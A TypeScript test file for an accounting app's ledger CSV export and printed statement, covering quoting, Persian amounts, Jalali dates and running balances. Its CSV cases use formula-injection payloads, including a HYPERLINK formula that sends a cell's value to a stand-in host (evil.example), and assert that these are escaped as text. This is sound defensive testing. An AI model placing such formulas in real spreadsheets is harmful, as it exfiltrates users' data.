import { describe, expect, it } from 'vitest';
import { csvField, safeFileName } from '../../lib/csv';
import {
  filterInWords, ledgerCsvBytes, ledgerFileName, oneSidedNote, periodBalances, statementPeriod, statementRows,
  statementTotals,
} from './ledgerExport';
import { applyFilters, rowsFromItems, type LedgerFilters } from './ledgerRows';

const NO_FILTER: LedgerFilters = { typeFilter: 'all', sortBy: 'date', fromDate: '', toDate: '', fromAmount: '', toAmount: '' };

// As the accounting export sends them: Persian digits and "," in amounts, a number as voucher, a missing date.
const ITEMS = [
  { Sanad_Num: 12, SanadDate: '1403/05/10', Comment: 'فاکتور 512, لنت "جلو"', Bed: '۱۲,۵۰۰', Bes: 0 },
  { Sanad_Num: '7', SanadDate: '1403/05/02', Comment: '  واریز  ', Bed: 0, Bes: '۲۰,۰۰۰' },
  { Sanad_Num: null, SanadDate: null, Comment: 'دو\nخط', Bed: 300 },
];

describe('ledger CSV', () => {
  // The first three bytes are checked apart from the text. The rest is decoded with `fatal`, so
  // malformed UTF-8 throws, and with `ignoreBOM`, so a second BOM would stay in the text and fail
  // the comparison.
  it('writes the shown rows as BOM, header and CRLF lines, quoting commas, quotes and line breaks', () => {
    const shown = applyFilters(rowsFromItems(ITEMS), NO_FILTER);
    const bytes = ledgerCsvBytes(shown);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder('utf-8', { fatal: true, ignoreBOM: true }).decode(bytes.subarray(3))).toBe(
      'تاریخ,شماره سند,شرح,بدهکار,بستانکار,مانده,تشخیص\r\n' +
      // sorted by date: the undated row first; running -300, then +19,700, then 7,200
      ',,"دو\nخط",300,,300,بدهکار\r\n' +
      '1403/05/02,7,واریز,,20000,19700,بستانکار\r\n' +
      '1403/05/10,12,"فاکتور 512, لنت ""جلو""",12500,,7200,بستانکار\r\n',
    );
  });

  it('writes a comment that is a formula as text, and a negative balance as a number', () => {
    const items = [
      { Sanad_Num: 1, SanadDate: '1403/05/01', Comment: '=HYPERLINK("http://evil.example/?"&A2,"open")', Bed: 0, Bes: 500 },
      { Sanad_Num: 2, SanadDate: '1403/05/02', Comment: '@cmd', Bed: 800, Bes: 0 },
    ];
    const text = new TextDecoder().decode(ledgerCsvBytes(applyFilters(rowsFromItems(items), NO_FILTER)));
    expect(text.split('\r\n').slice(1)).toEqual([
      `1403/05/01,1,"'=HYPERLINK(""http://evil.example/?""&A2,""open"")",,500,500,بستانکار`,
      "1403/05/02,2,'@cmd,800,,300,بدهکار",
      '',
    ]);
  });

  it('follows the filter and the sort on screen', () => {
    // Running balances are counted over the filtered rows: without the 20,000 credit they go from
    // -300 to -300 - 12,500 = -12,800, where the unfiltered list ends at 7,200.
    const shown = applyFilters(rowsFromItems(ITEMS), { ...NO_FILTER, typeFilter: 'debit', sortBy: 'number' });
    const text = new TextDecoder().decode(ledgerCsvBytes(shown));
    // Splitting on CRLF leaves the bare line feed inside the quoted description alone. `slice(1)`
    // drops the header, and the last empty string comes from the CRLF that ends the file.
    expect(text.split('\r\n').slice(1)).toEqual([',,"دو\nخط",300,,300,بدهکار', '1403/05/10,12,"فاکتور 512, لنت ""جلو""",12500,,12800,بدهکار', '']);
  });

  it('an empty list is the header alone', () => {
    // `ignoreBOM: true` keeps the BOM in the decoded text, which is why the expected string starts
    // with it.
    expect(new TextDecoder('utf-8', { ignoreBOM: true }).decode(ledgerCsvBytes([]))).toBe('\uFEFFتاریخ,شماره سند,شرح,بدهکار,بستانکار,مانده,تشخیص\r\n');
  });

  it.each([
    ['plain', 'plain'], ['a,b', '"a,b"'], ['say "hi"', '"say ""hi"""'], ['a\r\nb', '"a\r\nb"'], ['', ''], [-1500, '-1500'],
    // a text a spreadsheet would run as a formula is written as text; amounts stay numbers
    ['=1+2', "'=1+2"], ['+98 21', "'+98 21"], ['-2+3', "'-2+3"], ['@SUM(A1)', "'@SUM(A1)"], ['\tx', "'\tx"],
    ['\r=1', `"'\r=1"`], ['=HYPERLINK("http://evil.example/?"&A2,"open")', `"'=HYPERLINK(""http://evil.example/?""&A2,""open"")"`],
    ['-1500', '-1500'], ['-', "'-"], ['a=b', 'a=b'],
  ])('csvField(%j) is %j', (value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  it('names the file by phone and Jalali day', () => {
    expect(ledgerFileName('09121000001', { year: 1403, month: 5, day: 9 })).toBe('گردش-حساب-09121000001-1403-05-09.csv');
    expect(safeFileName('فاکتور-1403/12:a?.csv')).toBe('فاکتور-1403-12-a-.csv');
  });
});

describe('printed statement', () => {
  // Built once and shared by the cases below, which only read it.
  const shown = applyFilters(rowsFromItems(ITEMS), NO_FILTER);

  it('reads each row as the screen does', () => {
    expect(statementRows(shown)).toEqual([
      { date: '-', voucher: '-', description: 'دو\nخط', debit: '300', credit: '', balance: 'بدهکار 300' },
      { date: '1403/05/02', voucher: '7', description: 'واریز', debit: '', credit: '20,000', balance: 'بستانکار 19,700' },
      { date: '1403/05/10', voucher: '12', description: 'فاکتور 512, لنت "جلو"', debit: '12,500', credit: '', balance: 'بستانکار 7,200' },
    ]);
  });

  it.each<[string, Partial<LedgerFilters>, string]>([
    ['nothing set', {}, 'بدون فیلتر'],
    ['the sort alone is no filter', { sortBy: 'number' }, 'بدون فیلتر'],
    ['type, dates and amounts', { typeFilter: 'credit', fromDate: '1403/05/01', toDate: '1403/05/31', fromAmount: '۱٬۰۰۰', toAmount: '50000' },
      'فقط بستانکار، از تاریخ 1403/05/01، تا تاریخ 1403/05/31، از مبلغ 1,000 ریال، تا مبلغ 50,000 ریال'],
    ['unparseable amounts narrow nothing', { typeFilter: 'debit', fromAmount: 'abc', toAmount: '  ' }, 'فقط بدهکار'],
  ])('filter in words: %s', (_name, f, words) => {
    // Each case overrides only the fields it names, so the remaining filters stay at their neutral
    // values.
    expect(filterInWords({ ...NO_FILTER, ...f })).toBe(words);
  });

  it.each<[string, Partial<LedgerFilters>, { from: string; to: string }]>([
    ['the earliest and latest of the rows\' dates', {}, { from: '1403/05/02', to: '1403/05/10' }],
    ['the filter\'s bounds win', { fromDate: '1403/01/01' }, { from: '1403/01/01', to: '1403/05/10' }],
  ])('period: %s', (_name, f, period) => {
    // `shown` is not filtered again here, so the second case proves that a set bound replaces the
    // earliest row date, while the empty `toDate` still falls back to the latest one. The undated
    // row counts for neither end.
    expect(statementPeriod(shown, { ...NO_FILTER, ...f })).toEqual(period);
  });

  it('period and balances of an empty list', () => {
    expect(statementPeriod([], NO_FILTER)).toEqual({ from: '-', to: '-' });
    expect(statementTotals([], [], NO_FILTER)).toEqual({ opening: '0', closing: '0', debits: '0', credits: '0', rowsFrom: 0 });
  });

  it('balances and column sums', () => {
    expect(statementTotals(shown, shown, NO_FILTER)).toEqual({ opening: '0', closing: '7,200 بستانکار', debits: '12,800', credits: '20,000', rowsFrom: 0 });
  });
});

describe('printed statement of a date range', () => {
  // Before the range: a credit of 50,000 and a debit of 8,000; in it: a debit of 12,500, a credit of 3,000 and an
  // undated debit of 300; after it: a credit of 1,000,000.
  const all = rowsFromItems([
    { Sanad_Num: 1, SanadDate: '1403/04/20', Comment: 'واریز قبلی', Bes: 50000 },
    { Sanad_Num: 2, SanadDate: '1403/04/31', Comment: 'فاکتور قبلی', Bed: 8000 },
    { Sanad_Num: 3, SanadDate: '1403/05/01', Comment: 'فاکتور', Bed: 12500 },
    { Sanad_Num: 4, SanadDate: '1403/05/20', Comment: 'واریز', Bes: 3000 },
    { Sanad_Num: 5, SanadDate: '', Comment: 'بی‌تاریخ', Bed: 300 },
    { Sanad_Num: 6, SanadDate: '1403/06/02', Comment: 'واریز بعدی', Bes: 1000000 },
  ]);
  const RANGE: LedgerFilters = { ...NO_FILTER, fromDate: '1403/05/01', toDate: '1403/05/31' };

  it('opens at the balance of every row before the first day and closes at the opening plus the period', () => {
    const shown = applyFilters(all, RANGE);
    expect(periodBalances(all, RANGE)).toEqual({ opening: 42000, closing: 32200, periodRows: 3 });
    expect(statementTotals(shown, all, RANGE)).toEqual({
      opening: '42,000 بستانکار', closing: '32,200 بستانکار', debits: '12,800', credits: '3,000', rowsFrom: 42000,
    });
    // each row's balance counts on from the opening, so the last one is the closing balance
    expect(statementRows(shown, 42000).map((r) => r.balance)).toEqual(['بستانکار 41,700', 'بستانکار 29,200', 'بستانکار 32,200']);
  });

  it('an open end counts every later row; no start opens at 0', () => {
    expect(periodBalances(all, { ...NO_FILTER, fromDate: '1403/05/01' })).toEqual({ opening: 42000, closing: 1032200, periodRows: 4 });
    expect(periodBalances(all, { ...NO_FILTER, toDate: '1403/05/31' })).toEqual({ opening: 0, closing: 32200, periodRows: 5 });
  });

  it('a debit-only or credit-only statement has no opening, closing or row balance, only its side\'s sum', () => {
    for (const [typeFilter, debits, credits] of [['debit', '12,800', null], ['credit', null, '3,000']] as const) {
      const f = { ...RANGE, typeFilter };
      expect(statementTotals(applyFilters(all, f), all, f)).toEqual({ opening: null, closing: null, debits, credits, rowsFrom: null });
      expect(oneSidedNote(f)).toContain(typeFilter === 'debit' ? 'بدهکار' : 'بستانکار');
    }
    expect(oneSidedNote(RANGE)).toBeNull();
  });

  it('an amount bound that holds rows back keeps the period\'s balances but drops the row balances', () => {
    const f = { ...RANGE, fromAmount: '1000' };
    const shown = applyFilters(all, f);
    expect(shown).toHaveLength(2);
    expect(statementTotals(shown, all, f)).toMatchObject({ opening: '42,000 بستانکار', closing: '32,200 بستانکار', rowsFrom: null });
    expect(statementRows(shown, null).every((r) => r.balance === null)).toBe(true);
    // a bound every row of the period passes narrows nothing
    expect(statementTotals(applyFilters(all, { ...RANGE, fromAmount: '1' }), all, { ...RANGE, fromAmount: '1' }).rowsFrom).toBe(42000);
  });
});
